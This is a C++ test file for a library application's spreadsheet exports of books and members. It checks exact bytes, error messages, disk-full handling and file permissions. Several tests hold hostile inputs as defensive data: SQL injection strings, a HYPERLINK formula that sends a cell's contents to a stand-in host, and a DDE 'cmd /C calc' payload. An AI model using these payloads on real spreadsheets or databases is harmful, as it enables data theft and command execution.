// The two exports, byte for byte on a small fixture, and the messages that
// tell where the file is.
#include "app/frontera.h"
#include "ayuda.h"
#include "platform/archivo/archivo.h"
#include "platform/db/mantenimiento.h"
#include "platform/texto/cp1252.h"
#include "shared/exportar.h"
#include "support/app_temporal.h"
#include "support/cuadros_prueba.h"
#include "support/disco_pequeno.h"

#include <QFile>
#include <cerrno>
#include <gtest/gtest.h>

namespace {

// What a window does with an export's result: it shows it, titled 112.
Resultado mostrarExportacion(Aplicacion &app, const Resultado &r) {
  // Hands the result to the display a window uses, so prueba::Cuadros records its text, title and
  // icon.
  mostrar(nullptr, r, app.TextoMensaje(112), ui::Icono::Critico);
  return r;
}

QByteArray leer(const QString &ruta) {
  QFile f(ruta);
  // A missing file reads as a fixed marker, so a comparison fails instead of matching an empty
  // export.
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(no existe)");
}

// Authority entries of our own, so the expected bytes do not depend on the
// installation's default data.
struct Fondo {
  // ArchivoDocumentos and ArchivoSocios resolve inside this home, as the path checks below compare
  // against it.
  prueba::CasaTemporal casa;
  prueba::AppTemporal a;
  // The language set here decides the type labels in the export; language 2 gives the Catalan
  // ones.
  explicit Fondo(int idioma = 1) : a({idioma, QDate(2024, 3, 10), false}) {
    db::Conexion &c = a->conexion();
    for (const char *t : {"IDIOMAS", "FORMATOS", "CALIFICACION", "GENECINE", "REFERENC", "CL_REFE"})
      c.Execute(QStringLiteral("DELETE FROM %1").arg(t));
    // Two names share language code 501, so the export must settle on one; the expected bytes show
    // Español.
    c.Execute("INSERT INTO IDIOMAS (NUID, NOMB) VALUES (501, 'Español'), (501, 'Repetido')");
    c.Execute("INSERT INTO FORMATOS (NUFO, NOMB) VALUES (502, 'Diapositiva 35 mm')");
    c.Execute("INSERT INTO CALIFICACION (NUCA, NOMB) VALUES (503, 'Todos los públicos')");
    c.Execute("INSERT INTO GENECINE (TIPO, NUGE, NOMB) VALUES (1, 504, 'Documental')");
    c.Execute(
        "INSERT INTO REFERENC (NURE, REFE) VALUES (1, 'Catalunya'), (3, 'Història de l''art')");
    // Book 8 links to references 3, 2 and 1, but reference 2 has no REFERENC row.
    c.Execute("INSERT INTO CL_REFE (NULI, NURE) VALUES (8, 3), (8, 2), (8, 1)");
    // Book 8 fills every exported column. Its title holds a real tab and a doubled quote, and its
    // observations hold a line break.
    c.Execute(
        R"(INSERT INTO LIBROS (NULI, TIPO, TITU, TIT1, AUTO, AUT1, NUCO, SIGL, LETI, CIUD, ANOP,
                 EDIT, EDIC, PAGI, VOLU, TAMA, ISBN, UBIC, COLE, OBSE, VALO, SOLI, NOTA, TORI, TRAD, AUT2,
                 IDIO, FORM, PUBL, GENE, ADAP, FOTO, FICH)
                 VALUES (8, 32, 'Negatius	del ''Pont''', 'Sub', 'Pérez, Joan', 'Aut1', '77', 'PÉR', 'neg',
                 'Girona', '1998', 'Edicions', '2ª', '40', '1', '24x36', '84-000', 'Arxiu', 'Col',
                 'Línia 1
línia 2', 'Bo', '2004-03-05', 'Nota', 'Orig', 'Trad', 'Aut2', 501, 502, 503, 504, 'S', 'F1', -1))");
    // Book 3 carries almost nothing: a lowercase 's' in ADAP, no date and language 0. Book 4 has
    // FICH 0, outside the first test's filter.
    c.Execute("INSERT INTO LIBROS (NULI, TIPO, TITU, ADAP, SOLI, IDIO, FICH) VALUES (3, 0, "
              "'Mínim', 's', NULL, "
              "0, -1)");
    c.Execute("INSERT INTO LIBROS (NULI, TIPO, TITU, FICH) VALUES (4, 0, 'Sense marca', 0)");
    // Member 3 has NULL dates and a quote in the surname; member 12 has every date set.
    c.Execute(
        R"(INSERT INTO SOCIOS (NUSO, APEL, NOMB, DIRE, CODI, TELE, OBSE, EMAIL, ALTA, BAJA, NCTO, VARO,
                 ADUL, SANC) VALUES (12, 'Peña i Puig', 'Núria', 'C/ Major, 1', '17001', '972000000', '', 'n@x.cat',
                 '2023-09-01', '2024-08-31', '2010-01-09', 'N', 0, '2024-03-15'),
                 (3, 'O''Neill', 'Joan', '', '', '', '', '', NULL, NULL, NULL, 'S', -1, NULL))");
  }
  Aplicacion &app() { return a.app(); }
};

// Expected header in the file's single-byte encoding: each accented letter is one byte, and the
// line ends in CR LF.
const QByteArray kCabeceraLibros = "NumReg\tTitulo\tSubitulo\tAutor\tSegundoAutor\tCDU\tLetAutor\tL"
                                   "etTitulo\tCiudad\tA\xF1o\tEditorial\t"
                                   "Edici\xF3n\tP\xE1ginas\tVol\xFAmenes\tTama\xF1o\tISBN\tUbicaci"
                                   "\xF3n\tColecci\xF3n\tObservaciones\t"
                                   "Valoraci\xF3n\tAlta\tNotas\tTitOriginal\tTraductor\tTercerAutor"
                                   "\tIdioma\tFormato\tDirigido\tG\xE9nero\t"
                                   "Adaptaci\xF3n\tTipoDocumento\tOtrosDatos\tReferencias\r\n";

} // namespace

TEST(Exportar, DocumentosByteAByte) {
  Fondo f;
  // FICH = -1 keeps books 8 and 3, with the higher number first. The returned count is the number
  // of rows written.
  const int n = ExportarLibrosExcel(f.app(), {"FICH = ?", {-1}, "NULI DESC"});
  EXPECT_EQ(n, 2);
  EXPECT_EQ(ArchivoDocumentos(),
            QDir(f.casa.ruta()).filePath("ExportarNorvi32/ExportarDocumentos.xls"));
  // For book 8, the tab inside the title becomes a space and the doubled SQL quote becomes one
  // quote. The line break becomes a space, and 2004-03-05 is written 05/03/2004. Language 501
  // comes out as Español, ADAP 'S' as yes, and references as 3 then 1, with 2 left out. For book
  // 3, lowercase 's' comes out No, and language 0 as an empty cell.
  const QByteArray esperado = kCabeceraLibros +
                              "8\tNegatius del 'Pont'\tSub\tP\xE9rez, "
                              "Joan\tAut1\t77\tP\xC9R\tneg\tGirona\t1998\tEdicions\t2\xAA\t40\t1\t"
                              "24x36\t84-000\tArxiu\tCol\tL\xEDnia 1 l\xEDnia "
                              "2\tBo\t05/03/2004\tNota\tOrig\tTrad\tAut2\tEspa\xF1ol\t"
                              "Diapositiva 35 mm\tTodos los p\xFA"
                              "blicos\tDocumental\tS\xED\tFotograf\xED"
                              "a Negativos\tF1\t"
                              "Hist\xF2ria de l'art, Catalunya\r\n"
                              "3\tM\xEDnim\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t\t"
                              "No\tLibro Literatura\t\t\r\n";
  EXPECT_EQ(leer(ArchivoDocumentos()), esperado);
  // Lines split on LF still carry their CR, and the last piece is empty, hence the check. 32 tabs
  // means 33 columns on every line, header included, so no embedded tab shifted a field.
  for (const QByteArray &l : leer(ArchivoDocumentos()).split('\n')) {
    if (!l.isEmpty()) {
      EXPECT_EQ(l.count('\t'), 32);
    }
  }
}

TEST(Exportar, EnCatalanLasEtiquetasDeTipoCambianYLosTitulosNo) {
  Fondo f(2);
  ExportarLibrosExcel(f.app(), {"NULI = ?", {8}, {}});
  const QByteArray t = leer(ArchivoDocumentos());
  EXPECT_TRUE(t.startsWith(kCabeceraLibros));
  // Type labels follow the interface language, while the header stays the same in every language.
  EXPECT_TRUE(t.contains("\tFotografia Negatius\t")) << t.constData();
}

TEST(Exportar, SociosByteAByte) {
  Fondo f;
  // Ordered by surname, O'Neill comes before Peña i Puig, so member 3 is written first.
  EXPECT_EQ(ExportarSociosExcel(f.app(), {{}, {}, "APEL"}), 2);
  // NULL dates give empty cells, and stored dates come out day/month/year. ADUL is written as its
  // number, -1 or 0.
  const QByteArray esperado =
      "NumSocio\tApellidos\tNombre\tDirecci\xF3n\tCodPostal\tTel\xE9"
      "fono\tObservaciones\tFechaAlta\t"
      "FechaBaja\tNacidoEl\tEmail\tVaron\tAdulto\tSancionado\r\n"
      "3\tO'Neill\tJoan\t\t\t\t\t\t\t\t\tS\t-1\t\r\n"
      "12\tPe\xF1"
      "a i Puig\tN\xFAria\tC/ Major, 1\t17001\t972000000\t\t01/09/2023\t31/08/2024\t09/01/2010\t"
      "n@x.cat\tN\t0\t15/03/2024\r\n";
  EXPECT_EQ(leer(ArchivoSocios()), esperado);
}

TEST(Exportar, LosValoresVanAtadosYElOrdenSoloAdmiteColumnas) {
  Fondo f;
  // The value is bound, so the whole quoted text is compared as one surname and matches nobody.
  EXPECT_EQ(ExportarSociosExcel(f.app(), {"APEL = ?", {"x' OR '1'='1"}, {}}), 0);
  EXPECT_EQ(ExportarSociosExcel(f.app(), {"APEL = ?", {"O'Neill"}, {}}), 1);
  // Order clauses are checked before anything runs. A second statement, an unknown column or a
  // subquery throws invalid_argument.
  for (const char *orden : {"APEL; DELETE FROM SOCIOS", "NADA", "APEL DESC, (SELECT 1)"})
    EXPECT_THROW(ExportarSociosExcel(f.app(), {{}, {}, orden}), std::invalid_argument) << orden;
  // Lowercase names and DESC are accepted in a comma-separated column list.
  EXPECT_EQ(ExportarSociosExcel(f.app(), {{}, {}, "apel desc, NUSO"}), 2);
}

TEST(Exportar, SinFilasNoQuedaArchivoYSeDice) {
  Fondo f;
  // A full export first leaves a file, which the empty export must then remove.
  ASSERT_EQ(ExportarLibrosExcel(f.app(), {}), 3);
  prueba::Cuadros cuadros;
  // No book number exceeds 1000.
  mostrarExportacion(f.app(), ExportarLibrosConAviso(f.app(), {"NULI > ?", {1000}, {}}));
  EXPECT_FALSE(QFile::exists(ArchivoDocumentos())) << "no queda el archivo de otra exportación";
  ASSERT_EQ(cuadros.vistos.size(), 1);
  EXPECT_EQ(cuadros.vistos[0].texto,
            "No hay documentos que exportar: no se ha creado el archivo ExportarDocumentos.xls.");
  EXPECT_EQ(cuadros.vistos[0].titulo, "Atención");
}

TEST(Exportar, LosMensajes121Y168NombranLaCarpeta) {
  Fondo f;
  prueba::Cuadros cuadros;
  EXPECT_TRUE(
      mostrarExportacion(f.app(), ExportarLibrosConAviso(f.app(), {"NULI = ?", {3}, {}})).hecho());
  EXPECT_TRUE(mostrarExportacion(f.app(), ExportarSociosConAviso(f.app(), {})).hecho());
  ASSERT_EQ(cuadros.vistos.size(), 2);
  // The expected folder comes from the test home, with native separators.
  const QString carpeta = QDir::toNativeSeparators(QDir(f.casa.ruta()).filePath("ExportarNorvi32"));
  EXPECT_EQ(
      cuadros.vistos[0].texto,
      QStringLiteral(
          "Se ha creado el archivo ExportarDocumentos.xls en la carpeta %1. Puedes combinarlo "
          "con Word o cualquier otro procesador de textos que combine con Excel.")
          .arg(carpeta));
  // A success shows the information icon, even though the display was handed the critical one.
  EXPECT_EQ(cuadros.vistos[0].icono, ui::Icono::Informacion);
  EXPECT_TRUE(cuadros.vistos[1].texto.startsWith(
      "Se ha creado el archivo ExportarSocios.xls en la carpeta " + carpeta + "."));
  EXPECT_FALSE(cuadros.vistos[1].texto.contains("C:"));
}

TEST(Exportar, UnFalloDejaElArchivoAnteriorYSeDiceConSuNombre) {
  Fondo f;
  ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {8}, {}}), 1);
  const QByteArray antes = leer(ArchivoDocumentos());
  prueba::Cuadros cuadros;
  // The plain call lets the error on an unknown column escape; the version with a warning turns
  // that error into a message.
  EXPECT_THROW(ExportarLibrosExcel(f.app(), {"NADA = ?", {1}, {}}), db::Error);
  mostrarExportacion(f.app(), ExportarLibrosConAviso(f.app(), {"NADA = ?", {1}, {}}));
  // The earlier export of book 8 is still there, byte for byte.
  EXPECT_EQ(leer(ArchivoDocumentos()), antes);
  ASSERT_EQ(cuadros.vistos.size(), 1);
  EXPECT_TRUE(cuadros.vistos[0].texto.contains("ExportarDocumentos.xls"));
  EXPECT_EQ(cuadros.vistos[0].icono, ui::Icono::Critico);

  // A folder where the file should be: nothing can be written over it.
  QDir().mkpath(ArchivoSocios());
  // Cleared so the count below sees only the message about the socios file, which cannot be
  // written over the directory made above.
  cuadros.vistos.clear();
  mostrarExportacion(f.app(), ExportarSociosConAviso(f.app(), {}));
  ASSERT_EQ(cuadros.vistos.size(), 1);
  EXPECT_TRUE(cuadros.vistos[0].texto.contains("ExportarSocios.xls"))
      << cuadros.vistos[0].texto.toStdString();
  EXPECT_TRUE(QFileInfo(ArchivoSocios()).isDir());
}

TEST(Exportar, UnaCarpetaQueNoSePuedeCrearSeDiceEnElIdiomaDelUsuario) {
  for (int idioma : {1, 2, 3}) {
    Fondo f(idioma);
    // A file where the folder should be.
    QFile tapon(CarpetaExportacion());
    // A plain file at the folder's path means the folder cannot be created.
    ASSERT_TRUE(tapon.open(QIODevice::WriteOnly));
    tapon.close();
    prueba::Cuadros cuadros;
    mostrarExportacion(f.app(), ExportarSociosConAviso(f.app(), {}));
    ASSERT_EQ(cuadros.vistos.size(), 1);
    // The text is message 669 naming the file, then part 1 of message 703 naming the folder on the
    // next line, in the language of that run.
    EXPECT_EQ(cuadros.vistos[0].texto,
              f.app().TextoMensaje(669).arg(QDir::toNativeSeparators(ArchivoSocios())) + '\n' +
                  f.app().TextoParte(703, 1).arg(QDir::toNativeSeparators(CarpetaExportacion())));
  }
}

// A full disk gave "18 rows exported" over a file of 0 bytes. Whatever step of
// the write fails, the old file stays and the message says the disk is full.
TEST(Exportar, DiscoLlenoDabaFilasExportadasYUnArchivoVacio) {
  struct SinFallo {
    // Clears the failure hook on any exit, early ASSERT returns included.
    ~SinFallo() { archivo::fijarFalloPrueba({}); }
  } limpio;
  for (archivo::Paso paso :
       {archivo::Paso::Abrir, archivo::Paso::Escribir, archivo::Paso::Sincronizar,
        archivo::Paso::Cerrar, archivo::Paso::Comprobar, archivo::Paso::Renombrar}) {
    SCOPED_TRACE(int(paso));
    Fondo f(2);
    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {8}, {}}), 1);
    const QByteArray antes = leer(ArchivoDocumentos());
    // Only the chosen step fails, reporting ENOSPC, and only for the documents file. Every other
    // call gets 0, so the first export above was not affected.
    archivo::fijarFalloPrueba([&](archivo::Paso p, const QString &r) {
      return p == paso && r == ArchivoDocumentos() ? ENOSPC : 0;
    });
    prueba::Cuadros cuadros;
    mostrarExportacion(f.app(), ExportarLibrosConAviso(f.app(), {}));
    // Cleared as soon as the export ends, so nothing after it fails.
    archivo::fijarFalloPrueba({});
    ASSERT_EQ(cuadros.vistos.size(), 1);
    // Whatever step fails, the message is 1050 with the file's path.
    EXPECT_EQ(cuadros.vistos[0].texto,
              f.app().TextoMensaje(1050).arg(QDir::toNativeSeparators(ArchivoDocumentos())));
    EXPECT_EQ(leer(ArchivoDocumentos()), antes);
    // Hidden files are listed too, so the check finds that no other file of any kind is left
    // beside the export.
    EXPECT_EQ(QDir(CarpetaExportacion()).entryList(QDir::Files | QDir::Hidden),
              QStringList{"ExportarDocumentos.xls"});
  }
}

TEST(Exportar, EnUnDiscoLlenoSeDiceYElArchivoAnteriorQueda) {
  // A 256 KiB tmpfs. Where it cannot be mounted, the test is skipped rather than failed.
  prueba::DiscoPequeno disco(256 * 1024);
  if (!disco.montado())
    GTEST_SKIP() << "no se puede montar un tmpfs aquí";
  Fondo f;
  // A home on the small disk, so the exports below are written there.
  prueba::CasaTemporal casa(disco.ruta());
  ASSERT_EQ(ExportarSociosExcel(f.app(), {}), 2);
  const QByteArray antes = leer(ArchivoSocios());
  // Filled only after a good export, so only the second write runs out of space.
  disco.llenar();
  prueba::Cuadros cuadros;
  mostrarExportacion(f.app(), ExportarSociosConAviso(f.app(), {}));
  EXPECT_EQ(leer(ArchivoSocios()), antes);
  ASSERT_EQ(cuadros.vistos.size(), 1);
  EXPECT_EQ(cuadros.vistos[0].texto,
            f.app().TextoMensaje(1050).arg(QDir::toNativeSeparators(ArchivoSocios())));
}

// Values went out verbatim: a title or a name that begins like a formula ran
// when the file was opened in a spreadsheet.
TEST(Exportar, UnaCeldaQueEmpiezaComoUnaFormulaSaleComoTexto) {
  const struct {
    const char *valor, *sale;
  } casos[] = {
      {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"-12", "-12"},
      {"+3,5", "+3,5"},
      {"Pérez = Pérez", "Pérez = Pérez"},
  };
  // Values starting with =, +, - or @ get a leading apostrophe, unless they read as a number, such
  // as -12 or +3,5. An equals sign later in the text changes nothing.
  for (const auto &c : casos) {
    SCOPED_TRACE(c.valor);
    Fondo f;
    // The same value goes into book 3's title and member 3's surname. Both are the second column
    // of their file.
    f.app().conexion().Execute("UPDATE LIBROS SET TITU = ? WHERE NULI = 3",
                               {QString::fromUtf8(c.valor)});
    f.app().conexion().Execute("UPDATE SOCIOS SET APEL = ? WHERE NUSO = 3",
                               {QString::fromUtf8(c.valor)});
    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {3}, {}}), 1);
    ASSERT_EQ(ExportarSociosExcel(f.app(), {"NUSO = ?", {3}, {}}), 1);
    // The expected text in the file's encoding. Below, it is compared with the second field of the
    // second line, which is the first data row.
    const QByteArray sale = texto::aCp1252(QString::fromUtf8(c.sale));
    EXPECT_EQ(leer(ArchivoDocumentos()).split('\n').value(1).split('\t').value(1), sale);
    EXPECT_EQ(leer(ArchivoSocios()).split('\n').value(1).split('\t').value(1), sale);
  }
}

// Members' addresses, phones and birth dates: readable by their owner only.
TEST(Exportar, LosArchivosSonSoloDelPropietario) {
  Fondo f;
  ASSERT_EQ(ExportarSociosExcel(f.app(), {}), 2);
  ASSERT_EQ(ExportarLibrosExcel(f.app(), {}), 3);
  // Neither group nor others may read or write either export.
  for (const QString &r : {ArchivoSocios(), ArchivoDocumentos()})
    EXPECT_EQ(QFile::permissions(r) &
                  (QFile::ReadGroup | QFile::ReadOther | QFile::WriteGroup | QFile::WriteOther),
              0)
        << r.toStdString();
}

// An export on a damaged database blamed the file it writes ("No se ha podido
// escribir el archivo …") with the engine's English text: it says the
// database is damaged, in the user's language, and the old file stays.
TEST(Exportar, EnUnaBaseDanadaDiceQueLaBaseEstaDanada) {
  for (int idioma : {1, 2, 3}) {
    SCOPED_TRACE(idioma);
    Fondo f(idioma);
    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {8}, {}}), 1);
    const QByteArray antes = leer(ArchivoDocumentos());
    Aplicacion &app = f.app();
    const QString qnt = app.ruta("QNT.MDB");
    // sqlite_master gives the number of the table's root page, counted from 1.
    const int raiz =
        app.conexion().escalar("SELECT rootpage FROM sqlite_master WHERE name = 'LIBROS'").toInt();
    // Closed so the bytes are changed on disk while no connection has the base open; it is
    // reopened below with the installation's keys.
    app.CerrarBasesDatos();
    {
      QFile base(qnt);
      ASSERT_TRUE(base.open(QIODevice::ReadWrite));
      // Pages are taken as 1024 bytes: a root page of 5 starts at offset 4096, and that whole page
      // is zeroed.
      base.seek(qint64(raiz - 1) * 1024);
      base.write(QByteArray(1024, '\0'));
    }
    app.conexion().abrir(qnt, app.instalacion.claves.principal, app.ruta("usuarios.mdb"),
                         app.instalacion.claves.usuarios);
    prueba::Cuadros cuadros;
    mostrarExportacion(app, ExportarLibrosConAviso(app, {}));
    ASSERT_EQ(cuadros.vistos.size(), 1);
    // Message 1071 with the file's path, then message 1057 on the next line, in that run's
    // language.
    EXPECT_EQ(cuadros.vistos[0].texto,
              app.TextoMensaje(1071).arg(QDir::toNativeSeparators(ArchivoDocumentos())) + '\n' +
                  app.TextoMensaje(1057));
    EXPECT_EQ(leer(ArchivoDocumentos()), antes);
    // What that text advises comes true: the next start offers the repair.
    EXPECT_TRUE(db::danoSenalado(qnt));
  }
}
